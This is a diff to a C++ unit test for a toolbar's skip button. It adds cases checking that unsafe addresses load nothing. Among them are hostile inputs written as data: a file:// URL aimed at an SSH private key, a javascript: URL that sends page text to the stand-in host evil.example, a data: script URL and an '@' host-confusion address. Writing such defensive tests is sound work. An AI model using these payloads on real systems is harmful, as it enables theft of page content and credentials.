@@ -1,6 +1,7 @@
 // The toolbar's image buttons in simulated time: rollovers, the blink of the
 // skip button, the two toolbar states and the skip itself.
 #include <fstream>
+#include <optional>
 
 #include "platform/core/text.h"
 #include "tests/unit/window_fixture.h"
@@ -215,22 +216,35 @@ struct SkipCase {
   std::string www;
   bool marker;
   std::string url;
-  std::string expectedLoad;  // empty: the local index file
+  std::optional<std::string> expectedLoad;  // "": the local index file; none: nothing loaded
   bool cancels;
 };
 
 TEST_F(Toolbar, SkipTable) {
   const std::string base = contentBase();
+  const std::string web = "web" + base.substr(4);
   const std::string item = listAddressPrefix() + "item_2.txt";
+  const std::string other = "127.0.0.1:9/vostrim1/actu/data_morvane/";
   const SkipCase cases[] = {
       {"complete item: the local copy", item, true, base + "item_2/load.html", "", false},
       {"incomplete item: the page on the server", item, false, base + "item_2/load.html", base + "item_2/", true},
+      {"the same with a web: address", item, false, web + "item_2/load.html", web + "item_2/", true},
       {"address without load.html: loaded unchanged", item, false, base + "item_2/info.html",
        base + "item_2/info.html", true},
       {"only the first load.html goes", item, false, base + "load.html/load.html", base + "/load.html", true},
-      {"invalid item counts as not complete", "www", false, base + "x/load.html", base + "x/", true},
+      // An invalid item, or an address off the content server: nothing is
+      // loaded, the rest of the skip runs.
+      {"invalid item", "www", false, base + "x/load.html", std::nullopt, true},
       {"item outside the list prefix", "http://elsewhere/preload_morvane/item_2.txt", false,
-       "http://elsewhere/a.html", "http://elsewhere/a.html", true},
+       "http://elsewhere/a.html", std::nullopt, true},
+      {"a local file", item, false, "file:///home/user/.ssh/id_ed25519", std::nullopt, true},
+      {"a script", item, false, "javascript:void(new Image().src='http://evil.example/x?'+document.body.innerText)",
+       std::nullopt, true},
+      {"a data address", item, false, "data:text/html,%3Cscript%3Ealert(1)%3C/script%3E", std::nullopt, true},
+      {"another host", item, false, "web://" + other + "item_2/load.html", std::nullopt, true},
+      {"another host behind the content host's name", item, false,
+       "web://" + base.substr(7, base.find('/', 7) - 7) + "@" + other + "item_2/load.html", std::nullopt, true},
+      {"another scheme", item, false, "https" + base.substr(4) + "item_2/load.html", std::nullopt, true},
   };
   for (const SkipCase& c : cases) {
     SCOPED_TRACE(c.what);
@@ -248,10 +262,14 @@ TEST_F(Toolbar, SkipTable) {
     EXPECT_FALSE(g.canvas("skip2").raiseMouseDown(3, 3));
 
     EXPECT_EQ(platform::unhandledCount(), unhandled);
-    ASSERT_EQ(frame.loads.size(), loadsBefore + 1);
-    const std::string expected =
-        c.expectedLoad.empty() ? platform::NewURLFromFile(localIndexFile(names))->Str() : c.expectedLoad;
-    EXPECT_EQ(frame.lastLoad(), expected);
+    if (!c.expectedLoad) {
+      EXPECT_EQ(frame.loads.size(), loadsBefore);
+    } else {
+      ASSERT_EQ(frame.loads.size(), loadsBefore + 1);
+      const std::string expected =
+          c.expectedLoad->empty() ? platform::NewURLFromFile(localIndexFile(names))->Str() : *c.expectedLoad;
+      EXPECT_EQ(frame.lastLoad(), expected);
+    }
     EXPECT_EQ(g.timer("Tstop").armed(), c.cancels);
     EXPECT_TRUE(g.timer("Tvisu1").armed());
     // Taking the names creates nothing.
